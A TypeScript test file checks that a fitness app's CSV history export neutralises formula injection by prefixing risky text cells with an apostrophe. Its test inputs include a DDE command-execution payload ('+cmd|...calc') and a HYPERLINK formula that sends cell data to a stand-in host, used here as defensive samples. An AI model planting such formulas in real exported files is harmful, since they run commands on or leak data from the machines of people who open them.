import { describe, expect, it } from "vitest";
import { sqlInteger, sqlReal, sqlText, type RowForm, type SqlValue } from "../models/sql-value";
import { historyCsv } from "./history-csv";

const HEADER = "id;date;sets;weightLeft;weightRight;repsPerSet;duration;program;blockDay";

/** A stored row whose `column` holds `value`, every other column a plain value. */
function rowWith(column: string, value: SqlValue): RowForm {
  const row: [string, SqlValue][] = [
    ["id", sqlInteger(1)],
    ["date", sqlText("2024-03-05T18:07:09.120")],
    ["sets", sqlInteger(10)],
    ["weightLeft", sqlReal(16)],
    ["weightRight", sqlReal(12.5)],
    ["repsPerSet", sqlInteger(6)],
    ["duration", sqlInteger(1200)],
    ["program", sqlText("ksk_1.0")],
    ["blockDay", sqlInteger(2)],
  ];
  return row.map(([name, old]) => [name, name === column ? value : old] as const);
}

/** The one cell of `column` in the export of a single row. */
function exportedCell(column: string, value: SqlValue): string {
  const lines = historyCsv([rowWith(column, value)]).split("\r\n");
  expect(lines[0]).toBe(`\uFEFF${HEADER}`);
  const cells = (lines[1] ?? "").split(";");
  expect(cells).toHaveLength(9);
  return cells[HEADER.split(";").indexOf(column)] ?? "";
}

describe("the history as CSV: no cell is a formula", () => {
  it.each([
    { what: "a formula", text: "=1+1", cell: "'=1+1" },
    { what: "a plus sign", text: "+cmd|' /C calc'!A0", cell: "'+cmd|' /C calc'!A0" },
    { what: "a minus sign", text: "-2+3", cell: "'-2+3" },
    { what: "an at sign", text: "@SUM(1+1)", cell: "'@SUM(1+1)" },
    { what: "a tab", text: "\t=1+1", cell: "'\t=1+1" },
    { what: "a minus sign on a number-like text", text: "-1", cell: "'-1" },
    { what: "a plain program", text: "brimvel_1.0", cell: "brimvel_1.0" },
    { what: "an equals sign later on", text: "ksk=1", cell: "ksk=1" },
    { what: "an empty text", text: "", cell: "" },
  ])("a program text starting with $what: $cell", ({ text, cell }) => {
    expect(exportedCell("program", sqlText(text))).toBe(cell);
  });

  it.each([
    {
      what: "a formula that must be quoted too",
      text: '=HYPERLINK("http://example.invalid/?d="&A1;"Klick")',
      line: `"'=HYPERLINK(""http://example.invalid/?d=""&A1;""Klick"")"`,
    },
    { what: "a carriage return first", text: "\r=1+1", line: `"'\r=1+1"` },
  ])("the apostrophe goes inside the quotes: $what", ({ text, line }) => {
    const csv = historyCsv([rowWith("program", sqlText(text))]);
    expect(csv.endsWith(`;${line};2\r\n`)).toBe(true);
  });

  it.each([
    { what: "a negative integer count", column: "sets", value: sqlInteger(-1), cell: "-1" },
    { what: "a negative real weight", column: "weightLeft", value: sqlReal(-2.5), cell: "-2.5" },
    { what: "a negative whole real", column: "weightRight", value: sqlReal(-16), cell: "-16.0" },
    { what: "a text in a number column", column: "sets", value: sqlText("-1"), cell: "'-1" },
    { what: "a formula in the date", column: "date", value: sqlText("=NOW()"), cell: "'=NOW()" },
    { what: "an at sign in the block day", column: "blockDay", value: sqlText("@A1"), cell: "'@A1" },
  ])("numbers stay numbers, texts in any column are guarded: $what", ({ column, value, cell }) => {
    expect(exportedCell(column, value)).toBe(cell);
  });
});
